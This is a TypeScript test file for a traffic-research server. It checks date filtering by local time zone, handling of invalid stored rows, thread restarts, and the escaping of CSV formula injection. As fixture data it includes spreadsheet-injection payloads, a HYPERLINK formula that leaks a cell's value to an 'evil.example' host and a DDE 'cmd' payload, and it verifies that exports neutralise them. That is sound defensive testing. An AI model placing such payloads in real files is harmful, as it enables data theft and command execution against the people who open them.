// The research reads against what a campaign really holds: rows no phone should send but that are
// stored all the same (they must never stop a read), a date range that means the same in every
// read and download in the campaign's own time zone, and phone texts that a spreadsheet would run.
import Database from 'better-sqlite3';
import { spawnSync } from 'node:child_process';
import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { CongestionFilter } from '../src/research/index/congestion.ts';
import { ResearchIndex } from '../src/research/index/index_threads.ts';
import { researchSql, type ResearchSql, type Row, type SqlParam } from '../src/research/sql.ts';
import { SQLITE_FILE, openStorage } from '../src/storage/storage.ts';
import { startPostgres, type TestPostgres } from './support/postgres.ts';
import { indexedJson, research, researchJson, startResearchServer, uploadObservation, uploadTrip } from './support/research.ts';
import type { TestServer } from './support/test_server.ts';

/**
 * Reads the ZIP with Python's own zip and CSV modules, so the files are checked by a reader that
 * shares no code with the server. Decoding as utf-8-sig drops a byte order mark, which would
 * otherwise stick to the first column's name, and newline="" keeps line breaks inside quoted
 * fields as they are.
 */
const READ_ARCHIVE = `
import csv, io, json, sys, zipfile
archive = zipfile.ZipFile(io.BytesIO(sys.stdin.buffer.read()))
out = {}
for name in archive.namelist():
    if name.endswith(".csv"):
        out[name] = list(csv.DictReader(io.StringIO(archive.read(name).decode("utf-8-sig"), newline="")))
print(json.dumps(out))
`;

/**
 * Every value is a string, as CSV has no types; the tests convert where they need numbers.
 */
type Archive = Record<'trips.csv' | 'points.csv' | 'snapshots.csv', Record<string, string>[]>;

/**
 * Downloads the archive for a date query, passes it to the Python script on standard input and
 * parses the rows it prints, keyed by file name.
 */
async function archiveOf(server: TestServer, query: string): Promise<Archive> {
  const response = await research(server, '/download/korvenza-research.zip' + query);
  expect(response.status).toBe(200);
  // The larger buffer is needed because spawnSync allows only 1 MiB of output by default and ends
  // a process that writes more.
  const result = spawnSync('python3', ['-c', READ_ARCHIVE], { input: new Uint8Array(await response.arrayBuffer()), maxBuffer: 64 * 1024 * 1024 });
  if (result.status !== 0) throw new Error('python3 failed: ' + result.stderr.toString());
  return JSON.parse(result.stdout.toString()) as Archive;
}

const T0 = Date.UTC(2025, 2, 3, 8);
const all: CongestionFilter = { modes: [], fromHour: 0, toHour: 24, days: 'all', minPoints: 1, minTrips: 1, includeMocked: false };

describe.each(['sqlite', 'postgres'] as const)('rows no phone should send, stored on %s', (engine) => {
  let postgres: TestPostgres | undefined;
  let server: TestServer;
  let databaseUrl: string | undefined;
  const logged: string[] = [];

  beforeAll(async () => {
    if (engine === 'postgres') {
      postgres = await startPostgres();
      databaseUrl = await postgres.createDatabase();
    }
    server = await startResearchServer({ ...(databaseUrl ? { databaseUrl } : {}), errorLog: (error) => logged.push(String(error)) });
  }, 120_000);
  afterAll(async () => {
    await server?.dispose();
    await postgres?.stop();
  });

  // Stored straight into the database, as an older server that took them would have left them.
  async function store(statement: string, params: unknown[]): Promise<void> {
    // Statements are written with question marks, as SQLite takes them, and numbered here for
    // PostgreSQL: VALUES (?, ?) becomes VALUES ($1, $2). The counter is made anew for each
    // statement. Every question mark is replaced, so a statement must not hold one inside a text.
    if (postgres) {
      await postgres.query(statement.replace(/\?/g, (() => { let n = 0; return () => '$' + ++n; })()), params, databaseUrl?.split('/').pop());
      return;
    }
    const db = new Database(path.join(server.dataDir, SQLITE_FILE));
    try {
      // The running server has the same file open. With this setting a write waits up to 5 s for
      // the server's lock instead of failing at once.
      db.pragma('busy_timeout = 5000');
      db.prepare(statement).run(...params);
    } finally {
      db.close();
    }
  }

  it('are kept, counted, logged and left off the map, and every read still answers', async () => {
    const id = await uploadTrip(server, { points: [0, 1, 2].map((i) => ({ ts: T0 + i * 1000, lat: 23.8, lon: 90.4, speed: 3 })) });
    const insert = 'INSERT INTO points (trip_id, ts, lat, lon, accuracy, speed, speed_accuracy, heading, altitude, is_mocked) VALUES (?, ?, ?, ?, 5, ?, NULL, 0, 0, 0)';
    await store(insert, [id, Number.MAX_SAFE_INTEGER, 23.8, 90.4, 3]);
    await store(insert, [id, T0 + 5000, 23.8, 90.4, 1e308]);
    await store(insert, [id, T0 + 6000, 23.8, 90.4, 1e9]);
    await store('UPDATE trips SET updated_at = updated_at + 1 WHERE id = ?', [id]);

    const map = await indexedJson<{ cells: { points: number }[]; index: { unusable_points: number } }>(server, '/api/congestion?min_points=1');
    expect([map.cells.map((c) => c.points), map.index.unusable_points]).toEqual([[3], 3]);
    // One line per pass that met them: a pass already under way may have met the first row alone.
    const counted = logged.map((line) => /(\d+) uploaded points hold values no phone measures/.exec(line)?.[1]).reduce((sum, n) => sum + Number(n ?? 0), 0);
    expect(counted).toBe(3);

    const points = await indexedJson<{ rows: { ts: number; speed: number }[] }>(server, '/api/points?limit=100');
    expect(points.rows.map((p) => p.ts).sort((a, b) => a - b)).toEqual([T0, T0 + 1000, T0 + 2000, T0 + 5000, T0 + 6000, Number.MAX_SAFE_INTEGER]);
    for (const read of ['/api/overview', '/api/trips', '/api/trips/' + id, '/api/congestion?format=csv', '/download/congestion.csv', '/download/trips.geojson', '/download/korvenza-research.zip']) {
      expect([read, (await research(server, read)).status]).toEqual([read, 200]);
    }
    expect((await archiveOf(server, ''))['points.csv']).toHaveLength(6);
  });
});

describe('one campaign in Los Angeles', () => {
  let server: TestServer;
  // Friday 21 February 2025, 23:50 in Los Angeles (UTC-8), for 20 minutes past midnight.
  const start = Date.UTC(2025, 1, 22, 7, 50);
  let overMidnight: string;

  beforeAll(async () => {
    server = await startResearchServer({ timeZone: 'America/Los_Angeles' });
    // One point a minute from 23:50 to 00:10 local time. Midnight falls on i = 10, so 10 points (0
    // to 9) belong to 21 February and 11 points (10 to 20) to 22 February. In UTC all of them lie
    // on the 22nd, so a filter on UTC dates would be noticed.
    overMidnight = await uploadTrip(server, {
      contributor: '=1+1', notes: '@SUM(A1)', mode: 'car', started_at: start,
      points: Array.from({ length: 21 }, (_, i) => ({ ts: start + i * 60_000, lat: 37.42, lon: -122.08, speed: 4 })),
    });
    // Each text begins with another character that can make a spreadsheet treat a cell specially:
    // equals, minus, plus, tab and carriage return. The plain note is there to show that ordinary
    // text is left unchanged.
    await uploadObservation(server, {
      kind: 'photo', ts: start + 15 * 60_000, lat: 37.42, lon: -122.08, weather: '=HYPERLINK("http://evil.example/?"&A1,"Click")', road_name: '-2+3',
      hotspot: "+cmd|' /C calc'!A0", direction: '\tnorth', causes: '\rRain', notes: 'plain',
    });
  }, 120_000);
  afterAll(async () => {
    await server?.dispose();
  });

  it('picks points by their own local date in the read API, the map, the ZIP and trips.geojson', async () => {
    // Both ends count as whole local days, so the same date twice means that one day.
    const day = '?from=2025-02-22&to=2025-02-22';
    const afterMidnight = Array.from({ length: 11 }, (_, i) => start + (10 + i) * 60_000);
    const api = await indexedJson<{ rows: { ts: number }[] }>(server, '/api/points' + day + '&limit=100');
    expect(api.rows.map((p) => p.ts)).toEqual(afterMidnight);
    // Paged a few at a time, the same points and then an empty page: the end.
    const paged: number[] = [];
    let cursor = '';
    // Eleven points at 4 a page come as 4, 4 and 3, then an empty page ends the loop. The limit of
    // 10 pages stops a cursor that fails to move on from looping forever.
    for (let page = 0; page < 10; page += 1) {
      const next = await researchJson<{ rows: { ts: number }[]; next_cursor: string }>(server, '/api/points' + day + '&limit=4' + (cursor ? '&cursor=' + cursor : ''));
      if (next.rows.length === 0) break;
      paged.push(...next.rows.map((p) => p.ts));
      cursor = next.next_cursor;
    }
    expect(paged).toEqual(afterMidnight);
    const map = await indexedJson<{ cells: { points: number }[]; time_zone: string }>(server, '/api/congestion' + day + '&min_points=1');
    // Summed over the cells, so the check does not depend on how the 11 points are divided among
    // them.
    expect([map.time_zone, map.cells.reduce((n, c) => n + c.points, 0)]).toEqual(['America/Los_Angeles', 11]);
    const archive = await archiveOf(server, day);
    expect(archive['points.csv'].map((p) => Number(p['ts']))).toEqual(afterMidnight);
    // The trip is listed although it began the day before: having points inside the range is what
    // counts, not its start.
    expect(archive['trips.csv'].map((t) => t['id'])).toEqual([overMidnight]);
    const trips = (await researchJson<{ rows: { id: string }[] }>(server, '/api/trips' + day)).rows.map((t) => t.id);
    expect(trips).toEqual([overMidnight]);
    const geo = (await (await research(server, '/download/trips.geojson' + day)).json()) as { features: { geometry: { coordinates: number[][] } }[] };
    // The trip's line is cut to the range as well, with 11 of the 21 points.
    expect(geo.features[0]?.geometry.coordinates).toHaveLength(11);
    // The day before holds the ten minutes to midnight, and the same trip.
    const before = await archiveOf(server, '?from=2025-02-21&to=2025-02-21');
    expect([before['points.csv'].length, before['trips.csv'].map((t) => t['id'])]).toEqual([10, [overMidnight]]);
  });

  it('writes phone texts a spreadsheet would run as inert text, and numbers as numbers', async () => {
    const archive = await archiveOf(server, '');
    const trip = archive['trips.csv'][0] as Record<string, string>;
    // A leading apostrophe makes a spreadsheet take the cell as text. It becomes part of the
    // value, so a program that reads the file sees it too.
    expect([trip['contributor'], trip['notes']]).toEqual(["'=1+1", "'@SUM(A1)"]);
    const point = archive['points.csv'][0] as Record<string, string>;
    // The longitude starts with a minus but gets no apostrophe, because it is a number and must
    // stay one. The road name -2+3 below starts the same way and does get one, being text from the
    // phone.
    expect([point['contributor'], point['lon']]).toEqual(["'=1+1", '-122.08']);
    const snapshot = archive['snapshots.csv'][0] as Record<string, string>;
    expect([snapshot['weather'], snapshot['road_name'], snapshot['hotspot'], snapshot['direction'], snapshot['causes'], snapshot['notes'], snapshot['lon']]).toEqual([
      '\'=HYPERLINK("http://evil.example/?"&A1,"Click")', "'-2+3", "'+cmd|' /C calc'!A0", "'\tnorth", "'\rRain", 'plain', '-122.08',
    ]);
    // The page-wise CSV of the read API has to treat texts in the same way as the archive.
    // Splitting at commas is enough here because none of the compared fields holds one.
    const page = await (await research(server, '/api/trips?format=csv')).text();
    expect(page.split('\n')[1]?.split(',').slice(1, 3)).toEqual(["'=1+1", 'car']);
  });
});

describe('the research index\'s threads', () => {
  it('are started again when one stops, and the map and passes carry on', async () => {
    const dataDir = mkdtempSync(path.join(tmpdir(), 'korvenza-index-threads-'));
    const storage = await openStorage({ dataDir });
    const logged: string[] = [];
    // The index runs directly on the storage, with no server around it, so the test can stop its
    // threads and start its passes itself.
    const index = await ResearchIndex.start(researchSql(storage.research()), undefined, 'UTC', (error) => logged.push(String(error)));
    try {
      const trip = (id: string, from: number) => ({
        id, contributor: 'Rahim', device_id: '0f8e2c1a-7b6d-4e5f-9a8b-1c2d3e4f5a6b', mode: 'bus', started_at: from, ended_at: from + 5000,
        point_count: 6, distance_m: 10, notes: null, app_version: '1.0.0',
      });
      const points = (id: string, from: number) =>
        Array.from({ length: 6 }, (_, i) => ({ trip_id: id, ts: from + i * 1000, lat: 23.8, lon: 90.4, accuracy: 5, speed: 3, speed_accuracy: null, heading: 0, altitude: 0, is_mocked: 0 }));
      // Gives the number of points in each cell. All trips here lie at one position with one
      // heading, so they add up in a single cell.
      const cells = async () => (JSON.parse(await index.grid(all, [6, 0], 'json')) as { points: number }[]).map((c) => c.points);
      await storage.saveTripChunk(trip('a', T0), points('a', T0), 1);
      await index.refresh();
      expect(await cells()).toEqual([6]);

      // Until the replacement is ready, asking for the grid may fail. The catch turns that into an
      // empty list, so the poll goes on for up to 20 s instead of ending on the first error.
      await index.stopThreadForTest('map');
      // Asked again until the new thread answers, with every point read back.
      await expect.poll(() => cells().catch(() => []), { timeout: 20_000 }).toEqual([6]);
      await index.stopThreadForTest('index');
      // Stored after the index thread was stopped, so these points can reach the map only through
      // its replacement. The 6 points of each trip then make 12.
      await storage.saveTripChunk(trip('b', T0 + 60_000), points('b', T0 + 60_000), 2);
      await index.refresh();
      await expect.poll(() => cells().catch(() => []), { timeout: 20_000 }).toEqual([12]);
      // Two stops, two lines: a higher count would mean that a thread had stopped once more on its
      // own.
      expect(logged.filter((line) => line.includes('thread stopped'))).toHaveLength(2);
    } finally {
      // The index reads through the storage, so it is closed first, and the folder goes only when
      // nothing uses it any longer.
      await index.close();
      await storage.close();
      rmSync(dataDir, { recursive: true, force: true });
    }
  });

  it('give figures holding at least what the status beside them says, when the map catches up while the status is read', async () => {
    const dataDir = mkdtempSync(path.join(tmpdir(), 'korvenza-index-threads-'));
    const storage = await openStorage({ dataDir });
    const sql = researchSql(storage.research());
    // The status's read of the latest upload held back, as on a busy database.
    let release = () => undefined as void;
    // Undefined while the index starts, so its first reads pass straight through; the test sets it
    // once there is something to hold back.
    let gate: Promise<void> | undefined;
    const slowStatus: ResearchSql = {
      ...sql,
      all: async <T extends Row>(text: string, params?: readonly SqlParam[]) => {
        // The query runs first and only its result is held back. The rows handed on later thus
        // show the state before the wait, as a slow answer would.
        const rows = await sql.all<T>(text, params);
        if (gate && text.includes('MAX(updated_at)')) await gate;
        return rows;
      },
    };
    const index = await ResearchIndex.start(slowStatus, undefined, 'UTC', () => undefined);
    try {
      await storage.saveTripChunk(
        { id: 'a', contributor: 'Rahim', device_id: '0f8e2c1a-7b6d-4e5f-9a8b-1c2d3e4f5a6b', mode: 'bus', started_at: T0, ended_at: T0 + 5000, point_count: 6, distance_m: 10, notes: null, app_version: '1.0.0' },
        Array.from({ length: 6 }, (_, i) => ({ trip_id: 'a', ts: T0 + i * 1000, lat: 23.8, lon: 90.4, accuracy: 5, speed: 3, speed_accuracy: null, heading: 0, altitude: 0, is_mocked: 0 })),
        1,
      );
      // The promise's function runs at once, so release is already the real resolver on the next
      // line.
      gate = new Promise<void>((resolve) => (release = resolve));
      // The order makes the race: the question is asked but not awaited, the map catches up while
      // the status is held, and only then is the status let go. Awaiting the answer here would
      // wait for a gate that nobody opens.
      const answer = index.gridWithStatus(all, [6, 0], 'json');
      await index.refresh();
      release();
      const { text, status } = await answer;
      // A status that says up to date must stand beside all six points. A grid text taken before
      // the refresh would lack them.
      expect([status.up_to_date, (JSON.parse(text) as { points: number }[]).map((c) => c.points)]).toEqual([true, [6]]);
    } finally {
      // Needed when a step failed before the first release, so that no read stays held while the
      // index closes. Calling it twice does no harm, since a settled promise ignores it.
      release();
      await index.close();
      await storage.close();
      rmSync(dataDir, { recursive: true, force: true });
    }
  });

  it.each(['index', 'map'] as const)('close at once while the %s thread has stopped and waits to start again', async (role) => {
    const dataDir = mkdtempSync(path.join(tmpdir(), 'korvenza-index-threads-'));
    const storage = await openStorage({ dataDir });
    const index = await ResearchIndex.start(researchSql(storage.research()), undefined, 'UTC', () => undefined);
    try {
      // Nothing waits between this and the close, so the index is closed while the new thread is
      // still to come. A close that waited for an answer from the stopped thread would run into
      // the test's time limit.
      await index.stopThreadForTest(role);
      // The stopped thread's exit came before this; the other one still runs and is ended.
      await index.close();
    } finally {
      await storage.close();
      rmSync(dataDir, { recursive: true, force: true });
    }
  });
});
